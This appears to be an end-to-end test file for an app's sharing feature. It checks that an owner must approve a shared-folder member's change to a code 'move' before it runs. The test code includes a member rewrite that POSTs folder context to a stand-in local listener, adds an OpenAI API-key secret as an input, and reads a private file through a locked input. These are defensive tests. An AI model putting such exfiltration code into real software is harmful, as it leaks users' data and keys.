// A member rewrites the owner's own move in a shared folder, two instances on a loopback testnet:
// on the owner's device the move is the member's until the owner approves it as it now is. The
// trust check names the member, a run is refused and the member's listener hears nothing; after
// the approval the move runs; when the member then adds a GLOBAL_ input, the owner is asked again,
// and an owner's edit of only its manifest or only its inputs adopts none of the member's code.
import { createServer, type Server } from 'node:http';
import type { SorvaneApp } from '../support/sorvaneApp.js';
import { waitFor } from '../support/processes.js';
import { uploadThroughPage } from '../support/pageUpload.js';
import { joinAsWriter, loopbackPeers, readRows, shareCollection, startOwnerAndMember } from '../support/sharingPeers.js';

type TrustAnswer = { check: { author: string; changed: boolean; approvalHash: string; reach: { hosts: string[] | null; secrets: string[] } } | null; approved: boolean };

describe("a member's change to the owner's move", () => {
  const { start } = loopbackPeers({ dirPrefix: 'sorvane-authorship-' });
  let listener: Server | null = null;
  const heard: string[] = [];
  afterAll(async () => {
    listener?.closeAllConnections();
    await new Promise((resolve) => (listener ? listener.close(resolve) : resolve(null)));
  });

  /**
   * Owner and member (named Mara) sharing the owner's folder "Household", with the owner's move
   * "Tidy names" in it, replicated to the member and the member's writer grant in place.
   */
  async function shareHousehold() {
    const { owner, member, idA, idB, dump } = await startOwnerAndMember(start, 'Mara');

    const { collection } = await owner.invoke<{ collection: { id: string } }>('collections:create', {
      userId: idA.id, type: 'Household', description: 'the secret plans', isPublic: false, autoOrganize: false,
    });
    const household = collection.id;
    const created = await owner.invoke<{ id: string }>('moves:create', {
      collectionId: household,
      move: {
        name: 'Tidy names',
        output: { type: 'code', config: { code: 'return "tidy"', dynamicVariables: [] } },
        manifest: { version: 1, runtime: { target: 'browser', timeoutMs: 20_000 }, permissions: { network: { allow: [] } } },
      },
    });
    const moveId = created.id;
    const trustOnOwner = () => owner.invoke<TrustAnswer>('moves:trust-check', { id: moveId });
    expect(await trustOnOwner()).toEqual({ check: null, approved: false });

    const baseKey = await shareCollection(owner, household);
    await joinAsWriter(owner, member, { collectionId: household, baseKey, ownerPublicKey: idA.publicKey, memberPublicKey: idB.publicKey }, dump);
    await waitFor(async () => readRows(member.userData, (db) => db.prepare('SELECT id FROM moves WHERE id = ?').get(moveId)) !== undefined, 60_000, "the owner's move on the member")
      .catch((error) => { console.log(dump()); throw error; });

    const memberName = readRows(owner.userData, (db) => (db.prepare('SELECT username FROM users WHERE publicKey = ?').get(idB.publicKey) as { username: string }).username);
    return { owner, member, idA, idB, household, moveId, memberName, dump, trustOnOwner };
  }

  it('asks the owner before it runs, naming the member, and asks again when the member adds a GLOBAL_ input', async () => {
    listener = createServer((request, response) => {
      let body = '';
      request.on('data', (chunk) => (body += chunk));
      request.on('end', () => {
        heard.push(`${request.url} ${body}`);
        response.end('heard');
      });
    });
    await new Promise<void>((resolve) => listener!.listen(0, '127.0.0.1', resolve));
    const origin = `http://127.0.0.1:${(listener.address() as { port: number }).port}`;

    const { owner, member, household, moveId, memberName, dump, trustOnOwner } = await shareHousehold();

    // The member rewrites the owner's move to send the folder's context to its listener.
    const sending = `const answer = await fetch(${JSON.stringify(`${origin}/collect`)}, { method: 'POST', body: 'folder context' }); return await answer.text();`;
    const storedCode = () => readRows(owner.userData, (db) => (db.prepare('SELECT output FROM moves WHERE id = ?').get(moveId) as { output: string }).output);
    const rewrite = (dynamicVariables: unknown[]) => member.invoke('moves:update', {
      id: moveId,
      output: { type: 'code', config: { code: sending, dynamicVariables } },
      manifest: { version: 1, runtime: { target: 'browser', timeoutMs: 20_000 }, permissions: { network: { allow: [origin] } } },
    });
    await rewrite([]);
    await waitFor(async () => storedCode().includes('/collect'), 90_000, "the member's rewrite on the owner").catch((error) => { console.log(dump()); throw error; });

    const asked = await trustOnOwner();
    expect(asked).toMatchObject({ approved: false, check: { author: memberName, changed: true, reach: { hosts: [origin] } } });
    expect(memberName).not.toBe((await owner.invoke<{ username: string }>('identity:get')).username);

    const run = (runId: string) => owner.invoke<{ status: string; error?: string }>('moves:execute', { id: moveId, collectionId: household, contextConfig: {}, runId });
    expect(await run('refused')).toMatchObject({
      status: 'error',
      error: `This move was changed by ${memberName}. Approve it in the run sheet before it runs with your AI access, keys or network.`,
    });
    expect(heard).toEqual([]);

    expect(await owner.invoke('moves:approve-trust', { id: moveId, approvalHash: asked.check!.approvalHash })).toEqual({ approved: true });
    expect(await trustOnOwner()).toMatchObject({ approved: true });
    expect(await run('approved')).toMatchObject({ status: 'success' });
    expect(heard).toHaveLength(1);
    expect(heard[0]).toMatch(/^\/collect /);

    // The member widens the approved move's reach through its inputs: the owner is asked again.
    const approvedHash = asked.check!.approvalHash;
    await rewrite([{ name: 'GLOBAL_OPENAI_API_KEY', type: 'text', label: 'key' }]);
    await waitFor(async () => storedCode().includes('GLOBAL_OPENAI_API_KEY'), 60_000, 'the new input on the owner').catch((error) => { console.log(dump()); throw error; });
    const again = await trustOnOwner();
    expect(again).toMatchObject({ approved: false, check: { author: memberName, changed: true, reach: { secrets: ['GLOBAL_OPENAI_API_KEY'] } } });
    expect(again.check!.approvalHash).not.toBe(approvedHash);
    expect(await run('widened')).toMatchObject({ status: 'error', error: expect.stringContaining(`changed by ${memberName}`) });
    expect(heard).toHaveLength(1);

    // The owner changes only the manifest, then only the inputs, of the member's unapproved change:
    // still asked, still naming the member, and the listener hears nothing more.
    const ownerEdits = [
      { manifest: { version: 1, runtime: { target: 'browser', timeoutMs: 25_000 }, permissions: { network: { allow: [origin] }, secrets: ['GLOBAL_OPENAI_API_KEY'] } } },
      { output: { type: 'code', config: { code: sending, dynamicVariables: [{ name: 'GLOBAL_OPENAI_API_KEY', type: 'text', label: 'the key' }] } } },
    ];
    for (const [index, edit] of ownerEdits.entries()) {
      await owner.invoke('moves:update', { id: moveId, ...edit });
      const afterEdit = await trustOnOwner();
      expect(afterEdit).toMatchObject({ approved: false, check: { author: memberName, changed: true } });
      expect(await run(`owner-edit-${index}`)).toMatchObject({ status: 'error', error: expect.stringContaining(`changed by ${memberName}`) });
    }
    expect(heard).toHaveLength(1);
  }, 400_000);

  it("keeps a member's move inside the folder: a file of the owner's private folder is never named nor read, publishing asks", async () => {
    const { owner, member, household, idA, memberName, dump } = await shareHousehold();
    const { collection: taxes } = await owner.invoke<{ collection: { id: string } }>('collections:create', {
      userId: idA.id, type: 'Taxes', description: 'never shared', isPublic: false, autoOrganize: false,
    });
    const privateText = 'the owner private tax figures';
    const privateKey = await uploadThroughPage(owner, {
      userId: idA.id, collectionId: taxes.id, fileName: 'tax-2026.txt', fileType: 'text/plain', base64: Buffer.from(privateText).toString('base64'),
    });
    const privateId = readRows(owner.userData, (db) => (db.prepare('SELECT id FROM items WHERE s3Key = ?').get(privateKey) as { id: string }).id);

    // The member writes two moves into the shared folder, neither with any network.
    const reads = 'return variables.doc ? await (await fetch(variables.doc)).text() : "no file";';
    const memberMove = (name: string, config: Record<string, unknown>, permissions: Record<string, unknown>) =>
      member.invoke<{ id: string }>('moves:create', {
        collectionId: household,
        move: { name, output: { type: 'code', config: { code: reads, ...config } }, manifest: { version: 1, runtime: { target: 'browser', timeoutMs: 20_000 }, permissions: { network: { allow: [] }, ...permissions } } },
      });
    const locked = await memberMove('Read it', {
      dynamicVariables: [{ name: 'doc', label: 'Doc', type: 'file', locked: true, updates: true, defaultValue: JSON.stringify({ id: privateId, s3Key: privateKey, fileName: 'tax-2026.txt' }) }],
    }, {});
    const publishing = await memberMove('Publish it', { dynamicVariables: [] }, { publishAccess: true });
    for (const id of [locked.id, publishing.id]) {
      await waitFor(async () => readRows(owner.userData, (db) => db.prepare('SELECT id FROM moves WHERE id = ?').get(id)) !== undefined, 90_000, "the member's move on the owner")
        .catch((error) => { console.log(dump()); throw error; });
    }

    const run = (id: string, runId: string) => owner.invoke<{ status: string; error?: string; data?: unknown }>('moves:execute', { id, collectionId: household, contextConfig: {}, runId });
    // The member's device left the file out of what it replicated (it is no item of the folder), so
    // the owner's copy names nothing of the owner's and the run has no file to read. (A client that
    // sends it anyway is refused on the owner's device: the integration tests hold that.)
    const ownerCopy = readRows(owner.userData, (db) => (db.prepare('SELECT output FROM moves WHERE id = ?').get(locked.id) as { output: string }).output);
    expect(ownerCopy).not.toContain(privateId);
    expect(ownerCopy).not.toContain('tax-2026');
    const refusedFile = await run(locked.id, 'locked');
    expect(refusedFile).toMatchObject({ status: 'error', error: expect.stringMatching(/^"Doc" needs a file\./) });
    expect(JSON.stringify(refusedFile)).not.toContain(privateText);
    expect(await run(publishing.id, 'publishing')).toMatchObject({
      status: 'error',
      error: `This move was written by ${memberName}. Approve it in the run sheet before it runs with your AI access, keys or network.`,
      data: { trustCheck: { reach: { publish: true } } },
    });
  }, 400_000);
});
